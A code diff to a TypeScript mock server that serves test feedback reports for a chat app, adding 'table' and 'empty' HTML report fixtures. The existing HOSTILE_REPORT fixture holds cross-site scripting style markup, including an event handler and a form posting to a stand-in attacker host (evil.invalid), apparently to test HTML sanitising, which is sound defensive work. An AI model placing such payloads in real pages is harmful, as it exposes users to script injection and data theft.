@@ -4,14 +4,18 @@
 //   ready          - the report at once
 //   pending        - "still writing" until a test delivers it (POST /__dev/feedback/deliver)
 //   failing        - 500
-// Reports come in two kinds: "full" uses every tag the app styles; "hostile" carries script,
-// handlers, a javascript: link, an image, an iframe and a style sheet aimed at another host.
+// Reports come in four kinds: "full" uses every tag the app styles; "hostile" carries script,
+// handlers, a javascript: link, an image, an iframe and a style sheet aimed at another host;
+// "table" has a vocabulary table, corrections and a stray self-closing media tag; "empty" has
+// nothing a reader may keep.
 
 import { asObject, asText, json, type Router } from '../router';
 import type { ChatRecord, Store } from '../store';
 
 export type FeedbackMode = 'auto' | 'ready' | 'pending' | 'failing';
-export type ReportKind = 'full' | 'hostile';
+export type ReportKind = 'full' | 'hostile' | 'table' | 'empty';
+const REPORT_KINDS: ReportKind[] = ['full', 'hostile', 'table', 'empty'];
+const isReportKind = (value: unknown): value is ReportKind => REPORT_KINDS.includes(value as ReportKind);
 
 export const FEEDBACK_CHANNEL = 'ChatFeedbackChannel';
 export const DEFAULT_DELIVER_AFTER_MS = 1500;
@@ -40,6 +44,20 @@ export const HOSTILE_REPORT = [
   '<form action="http://evil.invalid/post"><input name="q" value="x"><button>Send</button></form>',
   '<ul><li onmouseover="alert(4)">Item stays</li></ul>',
 ].join('');
+
+export const TABLE_REPORT = [
+  '<h1>Your conversation</h1>',
+  '<h2>New words</h2>',
+  '<table><thead><tr><th>Word</th><th>Meaning</th><th>Example</th></tr></thead>',
+  '<tbody><tr><td>ser</td><td>to be</td><td>Soy profesora de matemáticas en un colegio.</td></tr>',
+  '<tr><td>estar</td><td>to be (a state or a place)</td><td>Estoy cansada.</td></tr></tbody></table>',
+  '<audio/>',
+  '<h2>Corrections</h2>',
+  '<ul><li>Yo <del>es</del><ins>soy</ins> de Madrid.</li><li>Ayer <s>fui</s><u>iba</u> al mercado cuando llovió.</li></ul>',
+  '<p>Keep going!</p>',
+].join('');
+
+export const EMPTY_REPORT = '<script>x()</script><style>p{}</style><canvas/><p>  </p><img src="x.png">';
 
 interface ChatFeedback {
   mode: FeedbackMode;
@@ -71,7 +89,7 @@ function feedbackOf(store: Store, chatId: number): ChatFeedback {
 }
 
 export function reportHtml(kind: ReportKind): string {
-  return kind === 'hostile' ? HOSTILE_REPORT : FULL_REPORT;
+  return { full: FULL_REPORT, hostile: HOSTILE_REPORT, table: TABLE_REPORT, empty: EMPTY_REPORT }[kind];
 }
 
 const MONTHS = ['January', 'February', 'March', 'April', 'May', 'June', 'July', 'August', 'September', 'October', 'November', 'December'];
@@ -126,7 +144,7 @@ export function register(router: Router): void {
       if (id === undefined) return json(422, { error: 'chat_id is required' });
       const entry = feedbackOf(store, id);
       if (['auto', 'ready', 'pending', 'failing'].includes(asText(b.mode))) entry.mode = b.mode as FeedbackMode;
-      if (b.report === 'full' || b.report === 'hostile') entry.report = b.report;
+      if (isReportKind(b.report)) entry.report = b.report;
       if (typeof b.deliver_after_ms === 'number' && b.deliver_after_ms >= 0) entry.deliverAfterMs = b.deliver_after_ms;
       return json(200, { mode: entry.mode, report: entry.report, deliver_after_ms: entry.deliverAfterMs });
     },
@@ -155,7 +173,7 @@ export function register(router: Router): void {
       const stored = id === undefined ? undefined : store.chats.get(id);
       if (id === undefined || !stored) return json(404, { error: 'No such chat' });
       const entry = feedbackOf(store, id);
-      if (b.report === 'full' || b.report === 'hostile') entry.report = b.report;
+      if (isReportKind(b.report)) entry.report = b.report;
       const completed = b.completed !== false;
       if (completed) entry.written = true;
       const message = { feedback: reportHtml(entry.report), date: chatDate(stored.record), completed };
